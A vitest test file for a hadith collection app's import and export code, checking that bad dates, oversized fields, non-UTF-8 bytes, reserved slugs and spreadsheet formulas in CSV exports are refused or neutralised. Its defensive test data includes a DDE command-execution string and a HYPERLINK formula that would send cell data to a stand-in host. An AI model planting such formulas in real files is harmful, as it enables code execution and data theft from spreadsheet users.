// Imports a careless or hostile operator's file could bring: dates the app cannot read, and the rest
// of what a store must never hold.
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, afterEach, describe, expect, it } from 'vitest';
import { DateTime } from '../../src/core/date-time';
import { Hadith } from '../../src/models/hadith';
import { FIELD_LIMITS, InvalidRecord, MAX_LIST_VALUES, reservedSlugProblem } from '../record-checks';
import type { HadithJson } from '../records';
import type { ServiceStore } from '../service-store';
import { appWith, hadith, openStoreOf, storeCases } from '../test-helpers';
import { csvHeader, csvLine, parseCsv } from './hadith-format';
import { exportCollection, importBytes, importCollection, importFile } from './import';

const tmp = mkdtempSync(join(tmpdir(), 'kalvoro-hostile-import-'));
afterAll(() => rmSync(tmp, { recursive: true, force: true }));

const opened: ServiceStore[] = [];
async function store(kind = storeCases()[0]): Promise<ServiceStore> {
  const data = await openStoreOf(kind);
  opened.push(data);
  return data;
}
afterEach(async () => {
  while (opened.length) await opened.pop()?.close();
});

const good = hadith({ id: 'baik' });

async function stored(data: ServiceStore): Promise<HadithJson[]> {
  const out: HadithJson[] = [];
  for await (const h of data.allHadith()) out.push(h);
  return out;
}

// Dates as an operator's file might hold them: impossible days, times and zones, and years past
// what a device can hold.
const UNREADABLE_DATES = [
  ['31 February', '2024-02-31T00:00:00Z'],
  ['29 February of a common year', '2023-02-29T10:00:00Z'],
  ['31 April', '2024-04-31'],
  ['month 13', '2024-13-01T00:00:00Z'],
  ['month 0', '2024-00-10T00:00:00Z'],
  ['day 0', '2024-01-00T00:00:00Z'],
  ['hour 24', '2024-01-01T24:00:00Z'],
  ['minute 60', '2024-01-01T23:60:00Z'],
  ['a leap second', '2016-12-31T23:59:60Z'],
  ['a zone of +24:00', '2024-01-01T10:00:00+24:00'],
  ['a zone of +05:60', '2024-01-01T10:00:00+05:60'],
  ['a year past what a device holds', '+275760-09-14T00:00:00Z'],
  ['a one-digit month', '2024-1-05'],
  ['a bare T', '2024-01-05T'],
  ['a fraction without digits', '2024-01-05T10:00:00.Z'],
  ['two zones', '2024-01-05T10:00:00ZZ'],
  ['a leading space', ' 2024-01-05T10:00:00Z'],
] as const;

const READABLE_DATES = [
  ['UTC with milliseconds', '2024-03-01T10:00:00.000Z'],
  ['an offset', '2024-03-01T10:00:00+08:00'],
  ['29 February of a leap year', '2024-02-29T00:00:00Z'],
  ['a date alone', '2024-03-01'],
  ['no dashes or colons', '20240301T100000Z'],
  ['a space for the T', '2024-03-01 10:00:00'],
  ['nine fraction digits', '2024-03-01T10:00:00.123456789Z'],
] as const;

describe('dates the app cannot read', () => {
  it.each(UNREADABLE_DATES)('%s (%s) are refused at import, with line and field', async (_, date) => {
    const data = await store();
    for (const field of ['created_at', 'updated_at'] as const) {
      const bad = JSON.stringify(hadith({ id: 'buruk', [field]: date }));
      const result = await importCollection(data, `${JSON.stringify(good)}\n${bad}\n`, { format: 'jsonl' });
      expect(result.errors).toEqual([{ line: 2, field, message: expect.stringMatching(/ISO 8601.*the app can read/) }]);
      expect(await data.hadithCount()).toBe(0);
    }
    // The app's reader refuses it too: the service follows the app, not a rule of its own.
    expect(() => Hadith.fromJson({ id: 'x', created_at: date })).toThrow();
  });

  it.each(UNREADABLE_DATES)('%s (%s) are refused in a CSV file too', async (_, date) => {
    const data = await store();
    const placeholder = '2000-01-01T00:00:00Z';
    const csv =
      csvHeader() +
      csvLine(good) +
      csvLine(hadith({ id: 'buruk', created_at: placeholder })).replace(placeholder, date);
    const result = await importCollection(data, csv, { format: 'csv' });
    expect(result.errors).toEqual([{ line: 3, field: 'created_at', message: expect.stringMatching(/app can read/) }]);
  });

  it.each(READABLE_DATES)('%s (%s) are imported, and the app reads them back', async (_, date) => {
    const data = await store();
    const result = await importCollection(data, `${JSON.stringify(hadith({ id: 'baik', updated_at: date }))}\n`, {
      format: 'jsonl',
    });
    expect(result.errors).toEqual([]);
    const [kept] = await stored(data);
    expect(Hadith.fromJson(kept).updatedAt).toEqual(DateTime.parse(date));
  });

  it('refuses a zone-less time that a device west of this one could not hold', async () => {
    // Read here (UTC+8) it is the last day a device can hold; read in UTC-10 it is past it.
    const data = await store();
    const result = await importCollection(
      data,
      `${JSON.stringify(hadith({ id: 'hujung', created_at: '+275760-09-13T00:00:00' }))}\n`,
      { format: 'jsonl' },
    );
    expect(result.errors).toEqual([
      { line: 1, field: 'created_at', message: expect.stringMatching(/outside the dates a device can hold/) },
    ]);
  });

  it.each(storeCases())('the $name store itself refuses such a record, keeping what it held', async (kind) => {
    const data = await store(kind);
    await data.upsertHadith([good]);
    const write = data.upsertHadith([hadith({ id: 'lain' }), { ...good, created_at: '2024-02-31T00:00:00Z' }]);
    await expect(write).rejects.toBeInstanceOf(InvalidRecord);
    await expect(write).rejects.toThrow(/hadith baik: created_at/);
    const kept = await stored(data);
    expect(kept).toEqual([good]);
  });
});

describe('formulas in an exported CSV file', () => {
  const FORMULAS = [
    "=cmd|' /C calc'!A0",
    '=HYPERLINK("http://contoh.test/?d="&A1,"Klik")',
    '+1+1',
    '-2',
    '@SUM(1+1)',
    '\t=1+1',
    '\r=1+1',
    "'=1+1",
    "''-1",
  ];
  const records = FORMULAS.map((f, i) =>
    hadith({
      id: `f${i}`,
      slug: `formula-${i}`,
      title: f,
      malay_text: f,
      chapters: [f, 'Biasa'],
      classification: { name: f, definition: null, color_code: null },
      created_by: f,
    }),
  );

  it('are written as text a spreadsheet will not run, and come back byte for byte', async () => {
    const first = await store();
    await first.upsertHadith(records);
    const file = join(tmp, 'formulas.csv');
    await exportCollection(first, file, 'csv');
    const exported = readFileSync(file, 'utf8');
    for (const row of parseCsv(exported).slice(1))
      for (const cell of row.cells) expect(cell.value).not.toMatch(/^[=+\-@\t\r]/);

    const second = await store();
    const result = await importCollection(second, exported, { format: 'csv' });
    expect(result.errors).toEqual([]);
    expect(await stored(second)).toEqual(records);
    const again = join(tmp, 'formulas-again.csv');
    await exportCollection(second, again, 'csv');
    expect(readFileSync(again, 'utf8')).toBe(exported);
  });

  it('keep an ordinary leading apostrophe or minus inside a text as it is', async () => {
    const plain = hadith({ id: 'p', title: "'Petikan' dan 5-6", malay_text: 'a-b' });
    const line = csvLine(plain);
    expect(line).toContain(",'Petikan' dan 5-6,");
    const data = await store();
    expect((await importCollection(data, csvHeader() + line, { format: 'csv' })).errors).toEqual([]);
    expect(await stored(data)).toEqual([plain]);
  });
});

describe('texts too long for a hadith', () => {
  const long = (n: number) => 'ا'.repeat(n);
  it.each([
    ['title', { title: long(FIELD_LIMITS.title + 1) }, 'title'],
    ['a text', { malay_text: long(100_001) }, 'malay_text'],
    ['a commentary', { arabic_commentary: long(100_001) }, 'arabic_commentary'],
    ['a slug', { slug: long(201) }, 'slug'],
    [
      'a status name',
      { classification: { name: long(101), definition: null, color_code: null } },
      'classification.name',
    ],
    ['one chapter', { chapters: ['Iman', long(301)] }, 'chapters[1]'],
    ['too many keywords', { keywords: Array.from({ length: MAX_LIST_VALUES + 1 }, (_, i) => `k${i}`) }, 'keywords'],
    ['a source page', { sources: [{ name: 'Bukhari', page: long(101), number: null }] }, 'sources[0].page'],
  ])('%s over its limit is refused with line and field', async (_, fields, field) => {
    const data = await store();
    const bad = hadith({ id: 'panjang', ...fields });
    const result = await importCollection(data, `${JSON.stringify(good)}\n${JSON.stringify(bad)}\n`, {
      format: 'jsonl',
    });
    expect(result.errors).toEqual([{ line: 2, field, message: expect.stringMatching(/at most [\d,]+ are allowed/) }]);
    expect(await data.hadithCount()).toBe(0);
    const csv = await importCollection(data, csvHeader() + csvLine(good) + csvLine(bad), { format: 'csv' });
    expect(csv.errors.map((e) => [e.line, e.field])).toEqual([[3, field]]);
  });

  it('takes every field at its limit', async () => {
    const data = await store();
    const full = hadith({
      id: 'penuh',
      title: long(FIELD_LIMITS.title),
      malay_text: long(FIELD_LIMITS.malay_text),
      chapters: Array.from({ length: MAX_LIST_VALUES }, () => long(FIELD_LIMITS.chapters)),
    });
    const result = await importCollection(data, `${JSON.stringify(full)}\n`, { format: 'jsonl' });
    expect(result.errors).toEqual([]);
    expect(await data.hadithCount()).toBe(1);
  });

  it('refuses a 50 MB field without storing it', async () => {
    const data = await store();
    const file = join(tmp, 'besar.jsonl');
    writeFileSync(file, `${JSON.stringify(hadith({ id: 'besar', malay_text: 'a'.repeat(50 * 1024 * 1024) }))}\n`);
    const result = await importFile(data, file, { format: 'jsonl' });
    expect(result.errors).toEqual([
      { line: 1, field: 'malay_text', message: expect.stringMatching(/52,428,800 characters long/) },
    ]);
    expect(await data.hadithCount()).toBe(0);
  });
});

describe('bytes that are not UTF-8', () => {
  const line = (h: HadithJson) => Buffer.from(`${JSON.stringify(h)}\n`, 'utf8');
  // A lone continuation byte, a sequence cut short, an overlong form, and a Latin-1 letter.
  const BAD = [
    ['a lone continuation byte', [0x80]],
    ['a sequence cut short', [0xe2, 0x82]],
    ['an overlong slash', [0xc0, 0xaf]],
    ['a Latin-1 é', [0xe9]],
    ['an encoded surrogate', [0xed, 0xa0, 0x80]],
  ] as const;

  it.each(BAD)('%s is refused with its line number, and nothing is written', async (_, bytes) => {
    const data = await store();
    const [before, after] = line(hadith({ id: 'rosak', title: 'XX' }))
      .toString('utf8')
      .split('XX');
    const bad = Buffer.concat([Buffer.from(before), Buffer.from(bytes), Buffer.from(after)]);
    const file = Buffer.concat([line(good), Buffer.from('\n'), bad, line(hadith({ id: 'lain' }))]);
    for (const format of ['jsonl', 'csv'] as const) {
      const result = await importBytes(data, file, { format });
      expect(result.errors).toEqual([{ line: 3, field: '(line)', message: expect.stringMatching(/not valid UTF-8/) }]);
    }
    expect(await data.hadithCount()).toBe(0);
  });

  it('names every bad line, and takes the same file once mended', async () => {
    const data = await store();
    const bad = (id: string) =>
      Buffer.concat([Buffer.from(`{"id":"${id}","title":"`), Buffer.from([0xff]), Buffer.from('"}\n')]);
    const result = await importBytes(data, Buffer.concat([bad('a'), line(good), bad('b'), bad('c')]), {
      format: 'jsonl',
    });
    expect(result.errors.map((e) => e.line)).toEqual([1, 3, 4]);
    const mended = await importBytes(
      data,
      Buffer.concat([line(good), line(hadith({ id: 'é-ok', title: 'Solat ﷺ 🌙' }))]),
      {
        format: 'jsonl',
      },
    );
    expect(mended.errors).toEqual([]);
    expect((await stored(data)).map((h) => h.title)).toEqual([good.title, 'Solat ﷺ 🌙']);
  });
});

describe("slugs that name the service's own paths", () => {
  it.each([
    'sw.js',
    'index.html',
    'manifest.webmanifest',
    'registerSW.js',
    'favicon.ico',
    'robots.txt',
    '.well-known',
    'main-screen',
    'Main-Screen',
    'assets',
    'api',
    'share-image',
    'media',
    'donate',
    'hadith-detail-screen',
  ])('%s is refused at import, with line and field', async (slug) => {
    const data = await store();
    const result = await importCollection(
      data,
      `${JSON.stringify(good)}\n${JSON.stringify(hadith({ id: 'x', slug }))}\n`,
      {
        format: 'jsonl',
      },
    );
    expect(result.errors).toEqual([
      { line: 2, field: 'slug', message: expect.stringMatching(/service's own paths|file name/) },
    ]);
    expect(await data.hadithCount()).toBe(0);
  });

  it.each(['niat-dan-amalan', 'surah-2.255', 'api-dan-ilmu', 'assets-wakaf', 'hadis-40'])(
    '%s is taken',
    async (slug) => {
      const data = await store();
      const result = await importCollection(data, `${JSON.stringify(hadith({ id: 'x', slug }))}\n`, {
        format: 'jsonl',
      });
      expect(result.errors).toEqual([]);
    },
  );

  it('cover every first segment the service routes itself', async () => {
    const app = await appWith([]);
    try {
      const tree = app.printRoutes({ commonPrefix: false });
      const firsts = new Set([...tree.matchAll(/^│ {3}[├└]── ([^/\s*:(]+)/gm)].map((m) => m[1]));
      expect([...firsts]).toEqual(expect.arrayContaining(['api', 'share-image', 'donate']));
      for (const first of firsts) expect(reservedSlugProblem(first), first).toBeDefined();
    } finally {
      await app.close();
    }
  });
});
